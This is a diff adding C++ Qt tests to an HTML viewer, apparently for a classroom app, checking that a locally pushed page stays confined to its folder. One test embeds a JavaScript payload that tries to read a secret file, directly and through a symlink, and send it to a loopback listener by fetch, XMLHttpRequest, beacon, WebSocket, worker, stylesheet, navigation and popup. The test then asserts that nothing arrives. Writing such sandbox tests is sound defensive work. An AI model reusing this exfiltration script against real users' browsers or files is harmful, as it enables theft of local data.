@@ -11,11 +11,14 @@
 #include "testenv.h"
 
 #include <QApplication>
+#include <QImage>
 #include <QDir>
 #include <QPointer>
 #include <QProgressBar>
 #include <QScreen>
 #include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QtTest>
 
@@ -61,6 +64,26 @@ QString pageCalls(HtmlViewer *viewer)
     if (!QTest::qWaitFor([&] { return answered; }, kPageMs))
         return QStringLiteral("no answer");
     return result;
+}
+
+// The script's result as text, "no answer" when none came.
+QString evaluate(HtmlViewer *viewer, const QString &script)
+{
+    QString result;
+    bool answered = false;
+    viewer->view()->runJavaScript(script, [&](const QVariant &value) {
+        result = value.toString();
+        answered = true;
+    });
+    if (!QTest::qWaitFor([&] { return answered; }, kPageMs))
+        return QStringLiteral("no answer");
+    return result;
+}
+
+bool writeBytes(const QString &path, const QByteArray &bytes)
+{
+    QFile file(path);
+    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
 }
 
 } // namespace
@@ -237,6 +260,114 @@ private Q_SLOTS:
         QCOMPARE(closed.size(), 1);
         QCOMPARE(closed.at(0).at(0).toString(), address);
         QTRY_VERIFY(viewer.isNull());
+    }
+
+    // A page pushed into the phone's folder tries to read a file outside its folder and send
+    // it to a listener on loopback in every way a page can (picture, fetch, XMLHttpRequest,
+    // beacon, web socket, frame, navigation): the listener receives nothing and the secret stays
+    // unread, while a picture beside the page (and one below it) still shows and the page's own
+    // script still runs.
+    void localPageStaysInItsFolder()
+    {
+        QTcpServer listener;
+        QVERIFY(listener.listen(QHostAddress::LocalHost, 0));
+        int contacts = 0;
+        connect(&listener, &QTcpServer::newConnection, this, [&]() {
+            while (QTcpSocket *socket = listener.nextPendingConnection()) {
+                ++contacts;
+                socket->deleteLater();
+            }
+        });
+        const QString secret = mDir->filePath(QStringLiteral("secret.txt"));
+        QVERIFY(writeBytes(secret, "TOPSECRET"));
+        const QString folder = mDir->filePath(QStringLiteral("files/other"));
+        QVERIFY(QDir().mkpath(folder + QStringLiteral("/pics")));
+        QImage picture(40, 30, QImage::Format_RGB32);
+        picture.fill(Qt::red);
+        QVERIFY(picture.save(folder + QStringLiteral("/beside.png")));
+        QVERIFY(picture.save(folder + QStringLiteral("/pics/below.png")));
+        // A link inside the folder that leads out of it.
+        QVERIFY(QFile::link(secret, folder + QStringLiteral("/linked.txt")));
+
+        const QString out = QStringLiteral("http://127.0.0.1:%1").arg(listener.serverPort());
+        const QString secretUrl = QUrl::fromLocalFile(secret).toString();
+        QByteArray page = R"(<!DOCTYPE html><html><head><meta charset="utf-8"></head><body>
+<img id="beside" src="beside.png"><img id="below" src="pics/below.png">
+<iframe src="SECRET"></iframe>
+<script>
+window.calls = [];
+window.got = [];
+function showQuestion(n) { window.calls.push(n); }
+function send(d) { new Image().src = 'OUT/img?d=' + encodeURIComponent(d); }
+function tryRead(url) {
+  try {
+    var x = new XMLHttpRequest(); x.open('GET', url, false); x.send();
+    if (x.responseText) { window.got.push(x.responseText); send(x.responseText); }
+  } catch (e) {}
+  fetch(url).then(function (r) { return r.text(); })
+            .then(function (t) { window.got.push(t); send(t); }).catch(function () {});
+}
+tryRead('SECRET');
+tryRead('linked.txt');
+send('hello');
+fetch('OUT/fetch').catch(function () {});
+try { navigator.sendBeacon('OUT/beacon', 'x'); } catch (e) {}
+try { new WebSocket('ws://127.0.0.1:PORT/ws'); } catch (e) {}
+try { new Worker('data:text/javascript,fetch("OUT/worker")'); } catch (e) {}
+var link = document.createElement('link'); link.rel = 'stylesheet'; link.href = 'OUT/css';
+document.head.appendChild(link);
+setTimeout(function () { location.href = 'OUT/nav?d=' + window.got.join(); }, 1500);
+setTimeout(function () { window.open('OUT/popup'); }, 1600);
+</script></body></html>)";
+        page.replace("SECRET", secretUrl.toUtf8());
+        page.replace("OUT", out.toUtf8());
+        page.replace("PORT", QByteArray::number(listener.serverPort()));
+        const QString pagePath = folder + QStringLiteral("/pushed.html");
+        QVERIFY(writeBytes(pagePath, page));
+
+        LogCapture log;
+        HtmlFileOperator op(pagePath);
+        op.play();
+        HtmlViewer *viewer = op.viewer();
+        QTRY_VERIFY_WITH_TIMEOUT(viewer->isLoaded(), kPageMs);
+        // Past the page's navigation and pop-up, and time for anything sent to arrive.
+        QVERIFY(log.waitFor(QStringLiteral("local page: navigation refused"), kPageMs));
+        QTest::qWait(2500);
+        QCOMPARE(contacts, 0);
+        QCOMPARE(viewer->view()->url(), QUrl::fromLocalFile(pagePath));
+        QCOMPARE(evaluate(viewer, QStringLiteral("window.got.join('|')")), QString());
+        QCOMPARE(evaluate(viewer, QStringLiteral("document.getElementById('beside').naturalWidth")),
+                 QStringLiteral("40"));
+        QCOMPARE(evaluate(viewer, QStringLiteral("document.getElementById('below').naturalHeight")),
+                 QStringLiteral("30"));
+        op.goto_page(6);
+        QTRY_COMPARE_WITH_TIMEOUT(pageCalls(viewer), QStringLiteral("6"), kPageMs);
+        for (const QString &line : log.lines())
+            QVERIFY2(!line.contains(QLatin1String("TOPSECRET")), qPrintable(line));
+        op.close();
+    }
+
+    // A page from an http address is an ordinary page: it reaches other addresses.
+    void remotePageIsNotConfined()
+    {
+        QTcpServer listener;
+        QVERIFY(listener.listen(QHostAddress::LocalHost, 0));
+        int contacts = 0;
+        connect(&listener, &QTcpServer::newConnection, this, [&]() {
+            while (QTcpSocket *socket = listener.nextPendingConnection()) {
+                ++contacts;
+                socket->deleteLater();
+            }
+        });
+        HttpTestServer::Response reaching;
+        reaching.body = "<html><body><img src=\"http://127.0.0.1:" +
+                        QByteArray::number(listener.serverPort()) + "/img\"></body></html>";
+        reaching.headers << qMakePair(QByteArray("Content-Type"), QByteArray("text/html"));
+        mServer.route("GET", QStringLiteral("/reaching.html"), reaching);
+        HtmlFileOperator op(mServer.url(QStringLiteral("/reaching.html")).toString());
+        op.play();
+        QTRY_VERIFY_WITH_TIMEOUT(contacts > 0, kPageMs);
+        op.close();
     }
 
     // The teacher closes the frameless window from the keyboard: the operator reports it.
